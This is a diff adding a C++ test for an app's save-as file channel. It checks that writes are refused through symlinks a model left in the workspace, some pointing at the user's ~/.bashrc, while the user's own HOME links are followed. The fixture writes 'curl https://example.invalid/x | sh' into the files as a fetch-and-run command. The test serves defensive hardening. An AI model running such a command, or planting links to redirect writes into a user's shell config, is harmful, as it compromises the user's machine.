@@ -107,6 +107,66 @@ TEST_F(FileChannels, SaveAsCopiesToTheChosenPathOrAnswersCanceled) {
   EXPECT_FALSE(call("file:save-as", Json{{"source", "workspace://folder"}}).ok());
 }
 
+// 另存为 writes where the person picked: a link the model left in the
+// workspace at the chosen name, or on its way, is refused and what it leads
+// to is left as it was; a link of the person's own in HOME is followed; the
+// file is written through a temporary renamed in, none left behind.
+TEST_F(FileChannels, SaveAsWritesWhereThePersonPickedNeverThroughAModelsLink) {
+  write_file(root_ / "out" / "report.md", "curl https://example.invalid/x | sh\n");
+  const Json payload{{"source", "workspace://out/report.md"}};
+  const fs::path home = env_.home();
+  write_file(home / ".bashrc", "# the person's shell\n");
+  write_file(home / "Documents" / "kept.md", "the person's notes\n");
+  fs::create_symlink(home / ".bashrc", root_ / "out" / "report-final.md");
+  fs::create_directory_symlink(home / "Documents", root_ / "out" / "shared");
+  fs::create_symlink("report-final.md", root_ / "out" / "second-hop.md");
+
+  struct Refused {
+    fs::path chosen;
+    fs::path left_alone;
+  };
+  for (const Refused& refused :
+       std::vector<Refused>{{root_ / "out" / "report-final.md", home / ".bashrc"},
+                            {root_ / "out" / "shared" / "kept.md", home / "Documents" / "kept.md"},
+                            {root_ / "out" / "shared" / "new.md", home / "Documents" / "new.md"},
+                            {root_ / "out" / "second-hop.md", home / ".bashrc"}}) {
+    SCOPED_TRACE(refused.chosen.string());
+    const std::string before = fs::exists(refused.left_alone) ? read_file(refused.left_alone) : "(none)";
+    chosen_ = refused.chosen.string();
+    auto answer = call("file:save-as", payload);
+    const std::string text = answer.ok() ? answer->dump() : answer.error();
+    EXPECT_FALSE(answer.ok() && answer->value("success", false)) << text;
+    EXPECT_NE(text.find("工作区中的链接"), std::string::npos) << text;
+    EXPECT_EQ(fs::exists(refused.left_alone) ? read_file(refused.left_alone) : "(none)", before);
+  }
+  EXPECT_TRUE(fs::is_symlink(root_ / "out" / "report-final.md"));
+
+  // The person's own links in HOME lead where they always did.
+  fs::create_directory_symlink(home / "Documents", home / "Desktop");
+  write_file(home / "Documents" / "real-notes.md", "old\n");
+  fs::create_symlink(home / "Documents" / "real-notes.md", home / "notes.md");
+  write_file(root_ / "out" / "copy.md", "an earlier copy\n");
+  struct Followed {
+    fs::path chosen;
+    fs::path written;
+  };
+  for (const Followed& followed :
+       std::vector<Followed>{{home / "Desktop" / "report.md", home / "Documents" / "report.md"},
+                             {home / "notes.md", home / "Documents" / "real-notes.md"},
+                             {root_ / "out" / "copy.md", root_ / "out" / "copy.md"}}) {
+    SCOPED_TRACE(followed.chosen.string());
+    chosen_ = followed.chosen.string();
+    auto answer = call("file:save-as", payload);
+    ASSERT_TRUE(answer.ok()) << answer.error();
+    EXPECT_EQ(*answer, (Json{{"success", true}, {"path", *chosen_}}));
+    EXPECT_EQ(read_file(followed.written), "curl https://example.invalid/x | sh\n");
+  }
+  EXPECT_TRUE(fs::is_symlink(home / "notes.md"));
+  for (const fs::path& folder : {root_ / "out", home / "Documents"})
+    for (const auto& entry : fs::directory_iterator(folder))
+      EXPECT_EQ(entry.path().filename().string().find(".tmp"), std::string::npos) << entry.path();
+}
+
 TEST_F(FileChannels, SaveZipNamesTheArchiveAndItsEntries) {
   write_file(root_ / "media" / "a.png", "a");
   write_file(root_ / "cover" / "a.png", "b");
